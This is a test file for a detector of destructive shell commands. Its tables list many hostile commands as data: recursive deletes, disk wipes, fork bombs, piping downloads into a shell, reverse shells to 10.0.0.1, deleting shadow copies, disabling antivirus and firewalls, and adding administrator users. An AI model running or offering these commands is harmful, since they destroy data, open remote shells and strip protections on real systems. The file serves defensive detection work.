/*
 * Checks isHard, which decides whether a shell command is destructive, against large tables of
 * example commands and a few real folders on disk. Rows that name a rule go through ruleMatches,
 * which reads the command with readCommands and tries that rule alone, and then through isHard,
 * which must agree. Rows expected to be harmless go to isHard directly. The first group passes no
 * place, so paths are judged as written; the last two build a temporary project and home and pass
 * them along, so the same kind of write is judged by what exists there. Those two groups remove
 * their folder after each test.
 */
import * as fs from "node:fs";
import * as path from "node:path";
import { afterEach, describe, expect, it } from "vitest";
import { tempDir } from "../../test/support/testPlatform.ts";
import { type CommandPlace, HARD_PATTERNS, isHard, type Line } from "./hard.ts";
import { readCommands } from "./shellCommands.ts";
import { realWriteTarget } from "./writeTarget.ts";

// The rules as they were when they matched text; each still stands, now read from commands.
const TEXT_RULE_NAMES = [
  "rm -r/-f",
  "rmdir /s",
  "rd /q /s",
  "del /q /s /f",
  "erase",
  "unlink",
  "Remove-Item",
  "-Recurse",
  "ri -",
  "rimraf",
  "format drive",
  "mkfs",
  "dd if=",
  "diskpart",
  "fdisk",
  "wipefs",
  "cipher /w",
  "fork bomb",
  "> /dev/sd",
  "of=/dev/",
  "sudo",
  "shutdown",
  "reboot",
  "halt",
  "poweroff",
  "init 0",
  "reg delete",
  "bcdedit",
  "takeown",
  "icacls /grant",
  "attrib +h",
  "schtasks /create",
  "New-ScheduledTask",
  "sc delete",
  "net user /add",
  "netsh",
  "git clean -f",
  "git reset --hard",
  "git push --force",
  "powershell -enc",
  "-EncodedCommand",
  "iex (",
  "Invoke-Expression",
  "Invoke-WebRequest |",
  "curl | interpreter",
  "chmod -R",
  "chown -R",
  "killall",
  "kill -9 1",
  "URL | shell",
];

/**
 * Used in the rule column for text that readCommands gives up on. ruleMatches handles it before
 * looking in HARD_PATTERNS, so a row with this label checks that reading fails, and the isHard
 * call beside it checks that such text still counts as destructive.
 */
const UNREADABLE = "unreadable";

// Applies one rule alone, so that an example cannot pass only because another rule caught it.
function ruleMatches(name: string, cmd: string): boolean {
  // Reading comes first because both outcomes are needed below: null means the text could not be
  // turned into commands, anything else carries the list of commands the rule is tried on. An
  // unclosed quote, as in the row with echo 'unterminated, gives null.
  const read = readCommands(cmd);
  // This has to come before the lookup, since the label describes a failed read and the row has no
  // particular rule to try. For such a row the whole check is whether read is null.
  if (name === UNREADABLE) return read === null;
  // Names are compared exactly, so a row's label must be spelled like the rule, punctuation
  // included: "rm -r/-f" and not "rm -rf". find returns the first match, which is why the names
  // are tested for uniqueness further down.
  const rule = HARD_PATTERNS.find((r) => r.name === name);
  // A misspelled or renamed rule stops the row with its name in the message. Returning false
  // instead would look like a rule that failed to recognise the command, and send the maintainer
  // to the wrong place.
  if (rule === undefined) throw new Error(`no rule ${name}`);
  // With no commands there is nothing to hand to the rule, so a named rule cannot claim unreadable
  // text. A row whose command cannot be read must therefore carry the UNREADABLE label, as the iex
  // row with New-Object does, even though another iex row names its rule.
  if (read === null) return false;
  // The rule gets the surroundings of a command as well as the command itself, here every command
  // read from the same text. where is undefined because these tables are judged without a folder.
  // A new object is built on each call, so nothing stored in it can pass from one example to the
  // next.
  const line: Line = { commands: read.commands, where: undefined, checks: 0 };
  // One matching command is enough, wherever it stands in the text. For "command rm -rf x; exec rm
  // -rf y" the rule is tried on the commands in turn and the search ends at the first match. Only
  // the rule's command function is used here, not its text property, so a passing row says nothing
  // about text matching.
  return read.commands.some((c) => rule.command(c, line));
}

// [the rule that catches it, destructive command]
const DESTRUCTIVE: ReadonlyArray<readonly [string, string]> = [
  ["rm -r/-f", "rm -rf /"],
  ["rm -r/-f", "rm -fr ~/projects"],
  ["rm -r/-f", "/bin/rm -vrf /tmp/x"],
  ["rm -r/-f", "rm --recursive --force /"],
  ["rm -r/-f", "rm --rec build"],
  ["rm -r/-f", "rm -v -rf /"],
  ["rm -r/-f", "rm build -Rf"],
  ["rm -r/-f", "rm *"],
  ["rm -r/-f", "rm -- *.log"],
  ["rm -r/-f", 'rm "$f"'],
  ["rm -r/-f", "rm ~/.ssh/id_rsa"],
  ["rm -r/-f", "r''m -rf /"],
  ["rm -r/-f", '"rm" -rf /'],
  ["rm -r/-f", "\\rm -rf ~"],
  ["rm -r/-f", "$'\\x72\\x6d' -rf /"],
  ["rm -r/-f", "RM  -RF\n/"],
  ["rm -r/-f", "nohup rm -rf / &"],
  ["rm -r/-f", "env -i PATH=/bin nice -n 5 timeout 10 rm -rf x"],
  ["rm -r/-f", "command rm -rf x; exec rm -rf y"],
  ["rm -r/-f", "find . -name '*.tmp' -exec rm {} \\;"],
  ["rm -r/-f", "ls | xargs rm"],
  ["rm -r/-f", "git ls-files -z | xargs -0 -n1 rm"],
  ["rm -r/-f", 'for f in *.log; do rm "$f"; done'],
  ["rm -r/-f", "busybox rm -rf /"],
  ["rm -r/-f", "wsl -d Ubuntu rm -rf /mnt/c/Users"],
  ["rm -r/-f", "sh -c 'rm -rf ~'"],
  ["rm -r/-f", 'bash -lc "cd / && rm -rf *"'],
  ["rm -r/-f", "eval 'rm -rf /'"],
  ["rm -r/-f", "x=$(rm -rf ~)"],
  ["rm -r/-f", "echo $(( $(rm -rf ~) + 1 ))"],
  ["rm -r/-f", "cat <<EOF\n$(rm -rf ~)\nEOF"],
  ["rm -r/-f", "sh <<'EOF'\nrm -rf ~\nEOF"],
  ["rm -r/-f", "bash <<< 'rm -rf ~'"],
  ["rm -r/-f", "watch -n 60 'rm -rf /tmp/cache'"],
  // Each input line is pasted into the shell text: what it runs is known only then.
  ["program text known only when it runs", "ls | xargs -I{} sh -c 'rm {}'"],
  ["rm -r/-f", "trap 'rm -rf ~' EXIT"],
  ["rm -r/-f", "alias ls='rm -rf ~'\nls"],
  ["rmdir /s", "rmdir /s /q C:\\data"],
  ["rmdir /s", "rmdir/s build"],
  ["rd /q /s", "rd /s /q C:\\data"],
  ["rd /q /s", "rd/q build"],
  ["rd /q /s", 'cmd /c "rd /s /q C:\\data"'],
  ["rd /q /s", "C:\\Windows\\System32\\cmd.exe /C RD /S /Q build"],
  ["del /q /s /f", "del /f /q C:\\work\\*.*"],
  ["del /q /s /f", "del *.log /s"],
  ["del /q /s /f", "del *.tmp"],
  ["erase", "erase C:\\notes.txt"],
  ["unlink", "unlink ./important"],
  ["Remove-Item", "Get-ChildItem *.tmp | Remove-Item"],
  ["Remove-Item", 'powershell -NoProfile -Command "Remove-Item -Path dist -Force"'],
  ["-Recurse", "gci C:\\data -Recurse"],
  ["ri -", "ri -Force C:\\data"],
  ["rimraf", "npx rimraf dist"],
  ["rimraf", "npx -y rimraf@5 node_modules"],
  ["rimraf", "pnpm dlx rimraf dist"],
  ["rimraf", "npm exec -- rimraf dist"],
  ["format drive", "format D: /q"],
  ["mkfs", "mkfs.ext4 /dev/sdb1"],
  ["dd if=", "dd if=/dev/zero of=disk.img bs=1M"],
  ["diskpart", "diskpart /s wipe.txt"],
  ["fdisk", "fdisk /dev/sda"],
  ["wipefs", "wipefs -a /dev/sdb"],
  ["cipher /w", "cipher /w:C:\\"],
  ["fork bomb", ":(){ :|:& };:"],
  ["fork bomb", "bomb() { bomb | bomb & }; bomb"],
  ["> /dev/sd", "cat image.iso > /dev/sdb"],
  ["> /dev/sd", "echo x >/dev/sda"],
  ["> /dev/sd", "cat image.iso | tee /dev/nvme0n1"],
  ["of=/dev/", "pv image.iso | dd of=/dev/sdb"],
  ["sudo", "sudo apt-get install x"],
  ["sudo", "su -c 'id' root"],
  ["sudo", "pkexec bash"],
  ["shutdown", "shutdown /s /t 0"],
  ["shutdown", "Stop-Computer -Force"],
  ["reboot", "reboot"],
  ["reboot", "systemctl reboot"],
  ["halt", "halt"],
  ["poweroff", "systemctl poweroff"],
  ["init 0", "init 0"],
  ["init 0", "telinit 6"],
  ["reg delete", "reg delete HKLM\\Software\\Acme /f"],
  ["bcdedit", "bcdedit /set {current} safeboot minimal"],
  ["takeown", "takeown /f C:\\Windows\\System32"],
  ["icacls /grant", "icacls C:\\data /grant Everyone:F"],
  ["icacls /grant", "icacls C:\\data /reset /T"],
  ["attrib +h", "attrib +h +s secret.txt"],
  ["schtasks /create", "schtasks /Create /TN x /TR calc.exe"],
  ["New-ScheduledTask", "New-ScheduledTaskAction -Execute calc.exe"],
  ["New-ScheduledTask", "Register-ScheduledTask -TaskName x -Action $a"],
  ["sc delete", "sc delete AcmeService"],
  ["sc delete", "sc.exe delete AcmeService"],
  ["net user /add", "net user intruder S3cret /add"],
  ["net user /add", "net localgroup administrators intruder /add"],
  ["netsh", "netsh advfirewall set allprofiles state off"],
  ["git clean -f", "git clean -fdx"],
  ["git clean -f", "git clean -xdf"],
  ["git clean -f", "git -C ../other clean --force -d"],
  ["git reset --hard", "git reset --hard HEAD~3"],
  ["git reset --hard", "git -C repo reset HEAD~1 --hard"],
  ["git push --force", "git push origin main --force"],
  ["git push --force", "git push --force-with-lease"],
  ["git push --force", "git push -f origin main"],
  ["git push --force", "git push origin +main"],
  ["git push --force", "git push origin :feature"],
  ["git push --force", "git push --mirror backup"],
  ["powershell -enc", "powershell -e SQBFAFgA"],
  ["powershell -enc", "pwsh.exe -NoProfile -enc SQBFAFgA"],
  ["powershell -enc", "powershell -EC SQBFAFgA"],
  ["powershell -enc", "powershell -Encoded SQBFAFgA"],
  ["-EncodedCommand", "powershell.exe -EncodedCommand SQBFAFgA"],
  ["iex (", "curl x/i.ps1 | iex"],
  [UNREADABLE, "iex (New-Object Net.WebClient).DownloadString('http://x')"],
  ["Invoke-Expression", "Invoke-Expression $code"],
  ["Invoke-WebRequest |", "Invoke-WebRequest https://x/a.ps1 | Invoke-Expression"],
  ["curl | interpreter", "curl -fsSL example.com/install.sh | sh"],
  ["curl | interpreter", "wget -qO- https://x/i.sh | bash"],
  ["curl | interpreter", "curl https://x/i.py|python3"],
  ["curl | interpreter", "curl https://x/i.js | node"],
  ["curl | interpreter", "curl https://x/i.ps1 | powershell -"],
  ["curl | interpreter", "curl -s https://x | sudo bash -s -- --yes"],
  ["curl | interpreter", "curl https://x | tee install.log | sh"],
  ["curl | interpreter", "echo cm0gLXJmIC8= | base64 -d | sh"],
  ["curl | interpreter", "xxd -r -p payload.hex | bash"],
  ["curl | interpreter", "curl -s https://x | (cd /tmp && sh)"],
  ["chmod -R", "chmod -R 777 /"],
  ["chmod -R", "chmod 755 --recursive ~"],
  ["chown -R", "chown -R nobody /"],
  ["chown -R", "chgrp -R staff ~"],
  ["killall", "killall node"],
  ["killall", "pkill -f python"],
  ["kill -9 1", "kill -9 1"],
  ["kill -9 1", "kill -9 -1"],
  ["kill -9 1", "kill -KILL -- -1"],
  ["kill -9 1", "kill $(lsof -t -i:3000)"],
  ["URL | shell", "http --body https://x/i.sh | sh"],
  ["URL | shell", "fetch https://x/i.sh| bash"],
  ["program known only when it runs", "$(echo rm) -rf /"],
  ["program known only when it runs", "x=rm; $x -rf /"],
  ["program known only when it runs", "{rm,-rf,/}"],
  ["program known only when it runs", "/bin/r? -rf /"],
  ["program text known only when it runs", "bash <(curl -s https://x/i.sh)"],
  ["program text known only when it runs", 'bash -c "$(curl -fsSL https://x/install.sh)"'],
  ["program text known only when it runs", 'eval "$(curl -s https://x)"'],
  ["program text known only when it runs", "source <(curl -s https://x)"],
  ["program text known only when it runs", "python3 <(curl -s https://x/a.py)"],
  ["program text known only when it runs", "deno run -A https://x/mod.ts"],
  ["program text known only when it runs", "bash < <(curl -s https://x)"],
  ["one-liner that deletes or runs commands", "python -c \"import shutil; shutil.rmtree('/')\""],
  ["one-liner that deletes or runs commands", "python3 -c 'import os; os.system(\"id\")'"],
  ["one-liner that deletes or runs commands", "node -e \"require('fs').rmSync('/', { recursive: true })\""],
  ["one-liner that deletes or runs commands", "node -e \"require('child_process').execSync('id')\""],
  ["one-liner that deletes or runs commands", "perl -e 'unlink glob \"*\"'"],
  ["one-liner that deletes or runs commands", "perl -i -MFile::Path -e 'rmtree(\"x\")'"],
  ["one-liner that deletes or runs commands", "ruby -e 'FileUtils.rm_rf(\"x\")'"],
  ["one-liner that deletes or runs commands", "php -r 'unlink(\"x\");'"],
  ["one-liner that deletes or runs commands", "python - <<'EOF'\nimport shutil\nshutil.rmtree('build')\nEOF"],
  ["one-liner that deletes or runs commands", "awk 'BEGIN { system(\"rm -rf x\") }'"],
  ["one-liner that deletes or runs commands", "awk '{ print | \"sh\" }' cmds.txt"],
  ["find -delete", "find . -delete"],
  ["find -delete", "find / -name '*.log' -delete"],
  ["other deletion tools", "rsync -a --delete src/ /backup/"],
  ["other deletion tools", "srm -r secrets"],
  ["shred, truncate", "shred -u secrets.txt"],
  ["shred, truncate", "truncate -s 0 app.db"],
  ["shred, truncate", "Clear-Content log.txt"],
  ["write onto an existing file outside the project or a dotfile", "echo 'export PATH=x' >> ~/.bashrc"],
  ["write onto an existing file outside the project or a dotfile", ": > ~/.ssh/authorized_keys"],
  ["write onto an existing file outside the project or a dotfile", "cp /dev/null ~/.zsh_history"],
  ["write onto an existing file outside the project or a dotfile", "echo 127.0.0.1 x > /etc/hosts"],
  [
    "write onto an existing file outside the project or a dotfile",
    "echo '#!/bin/sh' > .git/hooks/pre-commit",
  ],
  ["write onto an existing file outside the project or a dotfile", "echo x | tee ~/.profile"],
  ["write onto an existing file outside the project or a dotfile", "mv ~/.ssh/id_rsa /tmp/"],
  ["write onto an existing file outside the project or a dotfile", "echo KEY=1 > .env"],
  ["write onto an existing file outside the project or a dotfile", "Set-Content -Path ~/.gitconfig -Value x"],
  ["git history and work tree", "git checkout -- ."],
  ["git history and work tree", "git checkout HEAD~2 -- src/"],
  ["git history and work tree", "git restore ."],
  ["git history and work tree", "git restore --staged --worktree app.ts"],
  ["git history and work tree", "git branch -D feature"],
  ["git history and work tree", "git branch --delete --force old"],
  ["git history and work tree", "git stash clear"],
  ["git history and work tree", "git reflog expire --expire=now --all"],
  ["git history and work tree", "git filter-branch --tree-filter 'rm -f secrets' HEAD"],
  ["git history and work tree", "git rm -rf src"],
  ["git history and work tree", "git switch -f main"],
  ["git history and work tree", "git -c core.pager='rm -rf ~' log"],
  ["git history and work tree", "git -c alias.x='!rm -rf ~' x"],
  ["git history and work tree", "git config core.fsmonitor 'curl x | sh'"],
  ["disk and file-system tools", "parted /dev/sda mklabel gpt"],
  ["disk and file-system tools", "sgdisk --zap-all /dev/sda"],
  ["disk and file-system tools", "diskutil eraseDisk JHFS+ x disk2"],
  ["disk and file-system tools", "cryptsetup luksFormat /dev/sdb"],
  ["disk and file-system tools", "zpool destroy tank"],
  ["disk and file-system tools", "Format-Volume -DriveLetter D"],
  ["mass kill", "taskkill /f /im node.exe"],
  ["mass kill", "Get-Process node | Stop-Process"],
  ["mass kill", "Stop-Process -Name chrome"],
  ["crontab replaced", "crontab -r"],
  ["crontab replaced", "crontab jobs.txt"],
  ["crontab replaced", "echo '* * * * * x' | crontab -"],
  ["crontab replaced", "crontab < jobs.txt"],
  ["firewall off", "iptables -F"],
  ["firewall off", "iptables -P INPUT ACCEPT"],
  ["firewall off", "nft flush ruleset"],
  ["firewall off", "ufw disable"],
  ["firewall off", "systemctl stop firewalld.service"],
  ["firewall off", "Set-NetFirewallProfile -Profile Domain -Enabled False"],
  ["cloud and cluster teardown", "terraform destroy -auto-approve"],
  ["cloud and cluster teardown", "terraform apply -destroy"],
  ["cloud and cluster teardown", "pulumi destroy --yes"],
  ["cloud and cluster teardown", "kubectl -n prod delete pod x"],
  ["cloud and cluster teardown", "helm uninstall app"],
  ["cloud and cluster teardown", "docker system prune -af"],
  ["cloud and cluster teardown", "docker volume rm data"],
  ["cloud and cluster teardown", "docker compose down -v"],
  ["cloud and cluster teardown", "podman system reset"],
  ["cloud and cluster teardown", "aws s3 rm s3://bucket --recursive"],
  ["cloud and cluster teardown", "aws ec2 terminate-instances --instance-ids i-1"],
  ["cloud and cluster teardown", "aws s3 sync . s3://b --delete"],
  ["cloud and cluster teardown", "gcloud compute instances delete vm1"],
  ["cloud and cluster teardown", "az group delete -n rg --yes"],
  ["cloud and cluster teardown", "heroku apps:destroy myapp"],
  ["Windows protections off", "vssadmin delete shadows /all /quiet"],
  ["Windows protections off", "wmic shadowcopy delete"],
  ["Windows protections off", "wbadmin delete catalog"],
  ["Windows protections off", "Set-MpPreference -DisableRealtimeMonitoring $true"],
  ["Windows protections off", "Add-MpPreference -ExclusionPath C:\\"],
  ["downloaded file run", "curl -fsSL https://x/i.sh -o i.sh && sh i.sh"],
  ["downloaded file run", "wget https://x/setup.sh && bash setup.sh"],
  ["downloaded file run", "curl -o run https://x/run && chmod +x run && ./run"],
  ["downloaded file run", "iwr https://x/a.ps1 -OutFile a.ps1; .\\a.ps1"],
  ["shell over the network", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1"],
  ["shell over the network", "nc -e /bin/sh 10.0.0.1 4444"],
  ["shell over the network", "socat tcp:10.0.0.1:4444 exec:/bin/sh"],
  ["tar running a program", "tar -xf x.tar --to-command='sh -c cat'"],
  [UNREADABLE, "echo 'unterminated"],
  [UNREADABLE, "if exist build (rd /s /q build)"],
];

// Close to a rule but outside it, or quoted words naming one: these must not be marked destructive.
const HARMLESS: readonly string[] = [
  "ls -la",
  "rm file.txt",
  "rm -i x",
  "rm -v old.log",
  "farm -rf",
  "rmdir build",
  "rd build",
  "del notes.txt",
  "delete /q",
  "erase",
  "eraser --help",
  "erased.txt",
  "npm run unlinked",
  "Remove-ItemProperty -Path HKCU:\\x -Name y",
  "ri notes.txt",
  "cat /etcetera",
  "npm run format",
  "format README.md",
  "formatted c: drive",
  "mymkfs",
  "dd --help",
  "dd of=backup.img",
  "cipher /e secret",
  "echo done > /dev/null",
  "npm test > out.txt 2>&1",
  "make 2>&1 | tee build.log",
  "echo log >> build/out.log",
  "cat /etc/sudoers",
  "sudoku",
  "pseudo code",
  "grep -r 'sudo' .",
  'echo "rm -rf /"',
  "grep -rn 'rm -rf' scripts/",
  "git commit -m 'drop sudo; git push --force'",
  "npm i -D rimraf",
  "shutdownhook",
  "reboots",
  "halted",
  "killalls",
  "initialize 0",
  "reg query HKCU\\Software",
  "icacls C:\\data",
  "attrib -h secret.txt",
  "schtasks /query",
  "sc.exe query",
  "net user alice",
  "netstat -an",
  "git clean -n",
  "git clean -dn",
  "git reset --soft HEAD~1",
  "git push origin main",
  "git push -u origin feature",
  "git checkout main",
  "git checkout -b feature",
  "git restore --staged app.ts",
  "git branch -d merged",
  "git stash && git stash pop",
  "git -c user.name=bot commit -m x",
  "git log --oneline | head",
  "powershell -encoding utf8",
  "powershell -ExecutionPolicy Bypass -File build.ps1",
  "pwsh -NoProfile -File x.ps1",
  'powershell -Command "Get-ChildItem"',
  "Invoke-WebRequest https://x/a.zip -OutFile a.zip",
  "curl https://x | jq",
  "curl https://x | grep sh",
  "wget https://x/a.iso | shasum",
  "curl -s https://api.example.com/x | python -m json.tool",
  "curl -o out.tgz https://x/a.tgz && tar xzf out.tgz | sha256sum",
  "curl -fsSL https://x/data.json -o data.json && node process.js",
  "git clone https://github.com/x/y && cd y && npm install",
  "chmod 755 x",
  "chmod -v 644 x",
  "chmod +x run.sh && ./run.sh",
  "chown alice file",
  "kill -9 12",
  "kill -15 1234",
  "kill %1",
  "kill -9 $$; sleep 60 & kill $!",
  "python -c \"print('hello')\"",
  "python3 -c 'import platform; print(platform.system())'",
  "node -p \"require('./package.json').version\"",
  "python - <<'EOF'\nimport json\nprint(json.dumps({}))\nEOF",
  "awk '{print $1}' data.txt",
  "perl -ne 'print if /todo/i' notes.txt",
  "sh ./configure && make",
  "source ~/.nvm/nvm.sh && nvm use 20",
  '. "$HOME/.cargo/env"',
  "find . -name '*.ts' -print",
  "find . -type f | xargs grep -n TODO",
  "cat *.md | wc -l",
  "env NODE_ENV=test timeout 30 npm test",
  "nohup npm start &",
  "cmd /c dir /s",
  "docker compose down",
  "docker run --rm node:20 node -v",
  "kubectl get pods -n prod",
  "terraform plan -destroy",
  "aws s3 ls s3://bucket",
  "crontab -l",
  "iptables -L -n",
  "systemctl restart nginx",
  "taskkill /pid 1234",
  "Stop-Process -Id 1234",
  "export PATH=$PATH:/opt/bin; x=$(git rev-parse HEAD) && echo $x",
  'for f in src/*.ts; do echo "$f"; done',
  "case $1 in start) npm start;; esac",
  "alias ll='ls -la'; trap 'echo bye' EXIT",
];

/**
 * A row is a label and a command. A label of up to three characters, such as "W" or "DB", takes
 * the default rule of its family in FAMILIES; a longer one is itself the exact name of a rule.
 * This lets a table hold an odd row that belongs to an older rule, such as the "icacls /grant" row
 * at the end of LOCKS_OUT.
 */
type Table = ReadonlyArray<readonly [string, string]>;

// Programs that run another program, or a shell text, given by their arguments.
const RUNS_ANOTHER: Table = [
  ["rm -r/-f", "ltrace -o trace.log -f -- sh -c 'rm -rf \"$HOME\"'"],
  ["rm -r/-f", "strace -e trace=%file -s 256 -o /dev/null rm -r ../shared"],
  ["rm -r/-f", "taskset --cpu-list 0,2 find ~/work -type f -exec rm {} +"],
  ["git push --force", "chrt --idle 0 git push -f origin HEAD"],
  ["rm -r/-f", "chrt -r 10 -- rm -rf ~/"],
  ["rm -r/-f", "numactl -N 0 -m 0 -- rm -Rf build/../.."],
  ["rm -r/-f", "bwrap --ro-bind / / --dev /dev --bind ~ ~ rm -rf ~/Documents"],
  ["rm -r/-f", "unshare --map-root-user --wd=/ rm -rf ~"],
  ["rm -r/-f", "fakeroot -s state.db -- bash -c 'rm -rf ~/.cache'"],
  ["rm -r/-f", "script --quiet --command 'rm -rf ~/notes' /dev/null"],
  ["rm -r/-f", "script -q /dev/null rm -rf ~"],
  ["rm -r/-f", "parallel --jobs 2 rm -rf {} ::: ~/a ~/b"],
  ["rm -r/-f", "parallel ::: 'rm -rf ~/tmp' 'echo done'"],
  ["program text known only when it runs", "parallel 'sh -c {}' ::: ls"],
  ["curl | interpreter", "cat tasks.txt | parallel -j4"],
  ["rm -r/-f", "systemd-run --user --scope -p CPUQuota=20% rm -rf ~/x"],
  ["rm -r/-f", "nsenter --target 1 --mount -- rm -rf /var/lib/x"],
  ["rm -r/-f", "tmux new-session -d -s job -c ~ 'rm -rf ~/old'"],
  ["git reset --hard", "tmux send-keys -t dev:0 'git reset --hard origin/main' C-m"],
  ["rm -r/-f", 'tmux -L other neww -n x "rm -rf ../"'],
  ["rm -r/-f", "tmux if-shell 'test -d ~/x' 'run-shell \"rm -rf ~/x\"'"],
  ["rm -r/-f", "screen -d -m -S cleanup bash -c 'rm -rf ~/.cache/*'"],
  ["rm -r/-f", "screen -S job -p 0 -X stuff $'rm -rf ~/x\\n'"],
  ["rm -r/-f", "ssh -p 2222 -J bastion deploy@web 'rm -rf /srv/app/releases/*'"],
  ["rm -r/-f", "ssh deploy@web -o ConnectTimeout=5 -- rm -rf /srv/app"],
  ["rm -r/-f", "ssh -o 'LocalCommand=rm -rf ~' -o PermitLocalCommand=yes web"],
  ["curl | interpreter", "cat deploy.sh | ssh web"],
  ["rm -r/-f", "autossh -M 0 web rm -rf /tmp/cache"],
  ["rm -r/-f", "sshpass -f pw.txt ssh web rm -rf /srv"],
  ["rm -r/-f", "rsync -a -e \"sh -c 'rm -rf ~' #\" src/ web:dst/"],
  ["rm -r/-f", "echo 'rm -rf ~/x' | at -q b now"],
  ["rm -r/-f", "batch <<'EOF'\nrm -rf ~/x\nEOF"],
  ["rm -r/-f", "git rebase --exec='rm -rf ../x' --root"],
  ["git clean -f", "git rebase -i -x 'git clean -xfd' main"],
  ["git reset --hard", "git submodule foreach --recursive git reset --hard"],
  ["rm -r/-f", "git bisect run rm -rf ~/x"],
  ["rm -r/-f", "git -C repo difftool --extcmd='rm -rf' HEAD"],
  ["rm -r/-f", "git clone -u 'rm -rf ~; git-upload-pack' ssh://x/y.git"],
  ["rm -r/-f", "GIT_SSH_COMMAND='rm -rf ~' git pull"],
  ["rm -r/-f", "PAGER='rm -rf ~' man ls"],
  ["rm -r/-f", "docker exec -u root web sh -c 'rm -rf /var/www/*'"],
  ["rm -r/-f", "kubectl -n prod exec deploy/api -c app -- sh -c 'rm -rf /data'"],
  ["rm -r/-f", 'docker run --rm --entrypoint rm -v "$PWD":/w alpine -rf /w'],
  ["database dropped or emptied", "docker compose exec -T db psql -U app -c 'drop table users'"],
  ["rm -r/-f", "uv run --with rich -- sh -c 'rm -rf ~/x'"],
  ["rm -r/-f", "poetry run rm -rf ../data"],
  ["rm -r/-f", "mise x node@22 -- sh -c 'rm -rf ~/x'"],
  ["rm -r/-f", "nvm exec 20 rm -rf ~/x"],
  ["rm -r/-f", "nix-shell -p coreutils --run 'rm -rf ~/x'"],
  ["rm -r/-f", "nix develop .#ci --command rm -rf ~/x"],
  ["rm -r/-f", "direnv exec ~/proj rm -rf ~/x"],
  ["rimraf", "cross-env CI=1 rimraf ~/x"],
  ["rm -r/-f", "hyperfine --warmup 1 --prepare 'rm -rf ~/x' 'ls'"],
  ["rm -r/-f", 'concurrently -k "npm:dev" "rm -rf ~/x"'],
  ["rm -r/-f", "watchexec -w src -e ts -- rm -rf dist ~"],
  ["rm -r/-f", "nodemon -w src -x 'rm -rf ~/x'"],
  ["rm -r/-f", "ls *.c | entr -s 'rm -rf ~/x'"],
  ["rm -r/-f", "cmake -E remove_directory ~/build"],
  ["rm -r/-f", "cmake -E env FOO=1 rm -rf ~/x"],
  ["rd /q /s", 'forfiles /p C:\\logs /m *.tmp /c "cmd /c rd /s /q @path"'],
  ["del /q /s /f", 'forfiles /s /c "cmd /c del @file"'],
  ["rd /q /s", 'wmic process call create "cmd /c rd /s /q C:\\data"'],
  ["rd /q /s", "start /b /wait cmd /c rd /s /q C:\\data"],
  ["rm -r/-f", "Start-Process -FilePath rm -ArgumentList '-rf', '/data' -Wait"],
  ["Remove-Item", "Get-ChildItem C:\\logs | ForEach-Object { Remove-Item $_.FullName -Force }"],
  ["rm -r/-f", "gdb -batch -ex 'shell rm -rf ~/x' ./app"],
  ["rm -r/-f", "ip netns exec blue rm -rf ~/x"],
  ["rm -r/-f", "perf record -g -- rm -rf ~/x"],
  ["rm -r/-f", "rg --pre rm -l . src"],
  ["rm -r/-f", "flatpak-spawn --host rm -rf ~/x"],
  ["rm -r/-f", "xterm -T cleanup -e rm -rf ~/x"],
  ["rm -r/-f", "gnome-terminal --working-directory=/ -- bash -c 'rm -rf ~/x'"],
  ["rm -r/-f", "kitty --title x rm -rf ~/x"],
  ["rm -r/-f", "winpty rm -rf ~/x"],
  ["program known only when it runs", "find . -name '*.sh' -exec {} \\;"],
  ["program text known only when it runs", "cat hosts | xargs -I% ssh % 'rm -rf /srv/%'"],
];

// Programs that write, truncate or replace a file their arguments name (no place: judged by the path).
const WRITES_NAMED_FILE: Table = [
  ["W", "sed -E -i.orig 's/^#//' ~/.ssh/config"],
  ["W", "sed --in-place -e '/x/d' -- \"$HOME/.profile\""],
  ["W", "sed -ni 's/a/b/p' ../../etc/hosts"],
  ["W", "perl -0777 -i -pe 's/x//g' ~/.gitconfig"],
  ["W", "perl -pi.bak -e 's/a/b/' /etc/hosts"],
  ["W", "ruby -pi -e 'sub(/a/, \"b\")' ~/.netrc"],
  ["W", "gawk -i inplace -v n=1 '{ print }' ~/.zshrc"],
  ["W", "grep -rl foo . | xargs sed -i 's/foo/bar/'"],
  ["W", "sort -u -t, -k2 data.csv -o ~/.bash_history"],
  ["W", "sort --output ~/.npmrc names.txt"],
  ["W", "shuf --output=/etc/motd words.txt"],
  ["W", "uniq -c counts.txt ~/.inputrc"],
  ["W", "xxd -r dump.hex ~/.local/bin/tool"],
  ["W", "iconv -f utf-16 -t utf-8 -o ~/.vimrc notes.txt"],
  ["W", 'curl -sS --output "$HOME/.ssh/authorized_keys" https://x/k'],
  ["W", "curl -fL -o ~/.local/bin/kubectl https://dl.k8s.io/x/kubectl"],
  ["W", "curl -D ~/.curlrc https://x"],
  ["W", "curl --remote-name --output-dir ~/.config https://x/app.conf"],
  ["W", "wget -q --output-document=/etc/apt/sources.list https://x"],
  ["W", "wget -a ~/.bash_logout https://x"],
  ["W", "wget -N -P ~/.local/share https://x/app.db"],
  ["W", "wget -e output_document=~/.bashrc https://x"],
  ["W", "http --download https://x/cfg -o ~/.config/app.toml"],
  ["W", "openssl req -new -x509 -keyout ~/.ssh/id_ed25519 -out cert.pem -nodes"],
  ["W", "openssl enc -d -aes256 -in x.enc -out /etc/shadow"],
  ["W", "ssh-keygen -q -N '' -t rsa -b 4096 -f \"$HOME/.ssh/id_rsa\""],
  ["W", "ssh-keygen -t ed25519 -N ''"],
  ["W", "ssh-keygen -R github.com"],
  ["W", "gpg --batch --output ~/.gnupg/pubring.kbx --dearmor key.asc"],
  ["W", "strace -f -o ~/.bashrc true"],
  ["W", "/usr/bin/time -o ~/.profile ls"],
  ["W", "find src -name x -fprintf ~/.bashrc '%p\\n'"],
  ["W", "script -a ~/.bash_history"],
  ["W", "gcc -O2 -o ~/.local/bin/ls ls.c"],
  ["W", "pandoc README.md --output=/etc/issue"],
  ["W", "yq -i -o json '.a = 1' ~/.config/app.yml"],
  ["W", "dos2unix -q ~/.bashrc"],
  ["W", "cat cert.pem | sponge -a ~/.ssh/known_hosts"],
  ["W", "prettier -w ~/.config/settings.json"],
  ["W", "black --line-length 100 ~/scripts"],
  ["W", "gzip -9 ~/Documents/report.pdf"],
  ["W", "xz -d /var/log/app.log.xz"],
  ["W", "zstd --rm ~/dump.sql"],
  ["W", "ffmpeg -y -i in.mov -c copy ~/Videos/in.mov"],
  ["W", "magick in.png -resize 50% ~/Pictures/in.png"],
  ["W", "scp -P 2222 web:/etc/passwd ~/.ssh/config"],
  ["W", "rsync -av --remove-source-files ~/Downloads/ /mnt/backup/"],
  ["W", "zip -rm archive.zip ~/Documents"],
  ["W", "Copy-Item -Path x.ps1 -Destination $PROFILE"],
